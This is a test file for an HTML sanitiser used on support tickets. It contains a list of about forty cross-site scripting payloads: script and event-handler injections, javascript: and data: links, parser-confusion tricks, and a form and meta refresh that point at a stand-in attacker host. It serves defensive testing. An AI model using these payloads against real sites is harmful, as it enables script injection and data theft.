/*
 * Feeds `sanitizeTicketHtml` markup that tries to run script, load outside content or restyle the
 * page, and checks what is left once the result is parsed into a live document. Each payload must
 * keep its harmless text, hold just the listed tags and carry no attribute other than an https
 * `href`. A last test makes sure that ordinary ticket markup comes through unchanged.
 */
import { sanitizeTicketHtml } from './ticketHtml';

const SAFE = 'Ticket 4471 was updated';
/**
 * Upper case, because `tagName` is reported that way for HTML elements. SVG and MathML elements
 * report lower case, so they fail the check as well.
 */
const ALLOWED = new Set(['P', 'BR', 'B', 'STRONG', 'I', 'EM', 'U', 'S', 'SMALL', 'SUB', 'SUP', 'SPAN', 'DIV', 'UL', 'OL', 'LI', 'BLOCKQUOTE', 'H4', 'H5', 'H6', 'A']);
/**
 * Leaves a trace on `window` if it is ever executed, which the tests look for afterwards.
 */
const RAN = 'window.__ran=1';

declare global {
  interface Window {
    __ran?: number;
  }
}

// Each payload carries the harmless text next to an attack.
const payloads = [
  `<script>${RAN}</script>${SAFE}`,
  `<SCRIPT SRC=https://evil.example/x.js></SCRIPT>${SAFE}`,
  `<img src=x onerror="${RAN}">${SAFE}`,
  `<svg onload="${RAN}"><circle r=5 /></svg>${SAFE}`,
  `<svg><script>${RAN}</script></svg>${SAFE}`,
  `${SAFE}<math><mtext><table><mglyph><style><img src=x onerror="${RAN}">`,
  `<body onload="${RAN}">${SAFE}`,
  `<iframe src="javascript:${RAN}"></iframe>${SAFE}`,
  `<iframe srcdoc="<script>${RAN}</script>"></iframe>${SAFE}`,
  `<object data="https://evil.example/x.swf"></object>${SAFE}`,
  `<embed src="https://evil.example/x.swf">${SAFE}`,
  `<form action="https://evil.example/steal"><input name=p value=x><button>Go</button></form>${SAFE}`,
  `<style>body{display:none}</style>${SAFE}`,
  `<p style="position:fixed;inset:0;background:url(https://evil.example/t)">${SAFE}</p>`,
  `<link rel=stylesheet href=https://evil.example/x.css>${SAFE}`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example">${SAFE}`,
  `<base href="https://evil.example/">${SAFE}`,
  `<a href="javascript:${RAN}">${SAFE}</a>`,
  `<a href="JaVaScRiPt:${RAN}">${SAFE}</a>`,
  `<a href="java&#x09;script:${RAN}">${SAFE}</a>`,
  `<a href="data:text/html,<script>${RAN}</script>">${SAFE}</a>`,
  `<a href="vbscript:msgbox(1)">${SAFE}</a>`,
  `<a href="http://plain.example/">${SAFE}</a>`,
  `<a href="https://ok.example/" onclick="${RAN}" target="_self">${SAFE}</a>`,
  `<div onmouseover="${RAN}">${SAFE}</div>`,
  `<p onfocus="${RAN}" tabindex=1 autofocus>${SAFE}</p>`,
  `<details open ontoggle="${RAN}"><summary>x</summary></details>${SAFE}`,
  `<video><source onerror="${RAN}"></video>${SAFE}`,
  `<audio src=x onerror="${RAN}"></audio>${SAFE}`,
  `<marquee onstart="${RAN}">${SAFE}</marquee>`,
  `<input autofocus onfocus="${RAN}">${SAFE}`,
  `<textarea><img src=x onerror="${RAN}"></textarea>${SAFE}`,
  `<noscript><p title="</noscript><img src=x onerror=${RAN}>">${SAFE}</p></noscript>`,
  `<template><script>${RAN}</script></template>${SAFE}`,
  `<img src="x` + '`' + `onerror=${RAN}">${SAFE}`,
  `<div data-x="1" class="evil" id="app">${SAFE}</div>`,
  `<a href="https://ok.example/" style="font-size:99px">${SAFE}</a>`,
  `<<script>script>${RAN}<</script>/script>${SAFE}`,
  `<scr<script>ipt>${RAN}</scr</script>ipt>${SAFE}`,
  `<img src=x:alert(1) onerror=eval(src)>${SAFE}`,
  `<isindex action="javascript:${RAN}" type=image>${SAFE}`,
  `<p>${SAFE}</p><frameset onload="${RAN}"><frame src=x></frameset>`,
];

describe('ticket HTML', () => {
  // Clears the trace and the document, so that one payload cannot make the next one fail.
  afterEach(() => {
    delete window.__ran;
    document.body.innerHTML = '';
  });

  it.each(payloads)('%s keeps its text and nothing that runs', (payload) => {
    const host = document.createElement('div');
    // The result is parsed again through `innerHTML`, as the ticket card does, so the checks see
    // the elements a browser would build and not just the string.
    host.innerHTML = sanitizeTicketHtml(payload);
    document.body.append(host);

    // Without this check, a sanitiser that returned nothing at all would pass.
    expect(host.textContent).toContain(SAFE);
    for (const element of host.querySelectorAll('*')) {
      expect(ALLOWED.has(element.tagName)).toBe(true);
      // An allowed tag is not enough: a leftover `style`, `class`, `target` or event attribute
      // fails here, and so does an `href` that does not start with https.
      for (const attribute of element.attributes) {
        expect(attribute.name).toBe('href');
        expect(attribute.value).toMatch(/^https:\/\//);
      }
    }
    // Sets off any inline mouseover handler that was left in, so that it would leave its trace
    // before the check below.
    host.querySelectorAll('*').forEach((element) => element.dispatchEvent(new Event('mouseover')));
    expect(window.__ran).toBeUndefined();
  });

  it('keeps text structure and https links', () => {
    const html = sanitizeTicketHtml('<p>Ticket <b>4471</b> closed.<br>See <a href="https://help.example/t/4471">the ticket</a></p><ul><li>one</li></ul>');
    // The comparison is exact, so the test also fails if something is added, such as an extra
    // attribute on the link.
    expect(html).toBe('<p>Ticket <b>4471</b> closed.<br>See <a href="https://help.example/t/4471">the ticket</a></p><ul><li>one</li></ul>');
  });
});
